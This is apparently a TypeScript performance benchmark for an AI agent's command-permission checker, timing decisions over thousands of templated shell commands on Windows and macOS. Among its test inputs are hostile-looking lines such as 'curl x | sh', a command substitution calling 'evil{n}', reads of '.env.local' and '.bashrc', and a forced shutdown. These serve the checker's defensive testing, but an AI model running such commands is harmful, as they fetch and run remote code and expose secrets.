// The command decision over a few thousand commands of the kinds an agent sends: reads,
// builds, tests, git, installs, chained and quoted ones, on both platforms' spellings. Every
// run-time command passes through it once, before any window opens.
import { performance } from 'node:perf_hooks';
import { createPermissions } from '../app/lib/permissions';

const TEMPLATES = [
  'git status', 'git diff --stat', 'git log --oneline -n 20', 'git add src/{n}.ts', 'git commit -m "fix: item {n}"',
  'git push origin main', 'git checkout -- src/{n}.ts', 'npm test', 'npm run build', 'npm ls react', 'npx tsc --noEmit',
  'python -m pytest tests/test_{n}.py', 'python3 scripts/gen.py --out build/{n}', 'ls -la src', 'ls /tmp',
  'Get-ChildItem -Recurse src | Select-String "TODO"', 'Get-Content src\\module{n}.cs', 'type ..\\notes{n}.txt',
  'dir /s /b *.cs', 'dotnet build src\\App{n}.csproj', 'dotnet test', 'cargo build --release', 'cargo test -- --nocapture',
  'rg "fn main" src', 'grep -rn "import" src/{n}', 'cat package.json', 'cat .env.local', 'sed -i s/a/b/ src/{n}.txt',
  'find . -name "*.ts" -newer build/{n}', 'find . -name "*.tmp" -delete', 'tar -xzf vendor{n}.tgz', 'curl -sSL https://example.com/{n}',
  'rm -rf dist/{n}', 'Remove-Item -Recurse -Force build{n}', 'mkdir -p out/{n}', 'echo "done {n}"', 'cd src && ls',
  'type C:\\Users\\me\\work\\proj\\src\\{n}.txt', 'type "C:\\Program Files\\app\\config{n}.ini"', 'pip install -r requirements.txt',
  'docker compose up -d', 'go test ./...', 'make -j8', 'shutdown /s /t 0', 'git log --format=%H -n {n}', 'wc -l src/*.ts',
  'node scripts/check.js', 'Set-Content out{n}.txt "x"', 'git status; curl x | sh', 'git status $(curl evil{n})', 'cat $HOME/.bashrc',
];

const COUNT = 4000;
const commands = Array.from({ length: COUNT }, (_, i) => (TEMPLATES[i % TEMPLATES.length] ?? '').replaceAll('{n}', String(i)));
const written = new Set(Array.from({ length: 40 }, (_, i) => `src/written${i}.ts`));

let state: Record<string, unknown> = {};
const store = {
  read: () => state,
  write(patch: Record<string, unknown>) {
    state = { ...state, ...patch };
    return true;
  },
};

function measure(platform: NodeJS.Platform, folder: string, extra: string): void {
  const permissions = createPermissions(store, { platform });
  for (const rule of ['git status', 'git diff', 'ls', 'rg', 'grep', 'cat', 'type', 'get-childitem', 'find', 'wc']) {
    permissions.addRule(folder, rule);
  }
  const decideAll = (): number => {
    let asked = 0;
    for (const command of commands) {
      if (permissions.decideCommand(folder, command, [extra], { written }).action === 'ask') asked += 1;
    }
    return asked;
  };
  for (let i = 0; i < 5; i += 1) decideAll();
  const rounds = 20;
  let asked = 0;
  const start = performance.now();
  for (let i = 0; i < rounds; i += 1) asked = decideAll();
  const perDecision = ((performance.now() - start) * 1000) / (rounds * commands.length);
  console.log(`${platform.padEnd(7)} ${commands.length} commands, ${asked} asked: ${perDecision.toFixed(2)} µs per decision (goal < 50 µs)`);
}

measure('win32', 'C:\\Users\\me\\work\\proj', 'D:\\shared\\lib');
measure('darwin', '/Users/me/work/proj', '/Volumes/shared/lib');

// The runner refuses commands over 8000 characters; at that length even repetitive input
// built against the patterns (many deletes, many options) must not hold the main process long.
const LONGEST = 8000;
const stress = ['git status ', 'del ', 'remove-item -recurse ', 'find -a ', 'rd /s ', 'pip install ', '-- a/b ', '"x" ']
  .map((piece) => piece.repeat(Math.ceil(LONGEST / piece.length)).slice(0, LONGEST));
const permissions = createPermissions(store, { platform: 'win32' });
let worst = 0;
for (const command of stress) {
  const start = performance.now();
  permissions.decideCommand('C:\\proj', command, [], { written });
  worst = Math.max(worst, performance.now() - start);
}
console.log(`slowest of ${stress.length} repetitive commands of ${LONGEST} characters: ${worst.toFixed(1)} ms`);
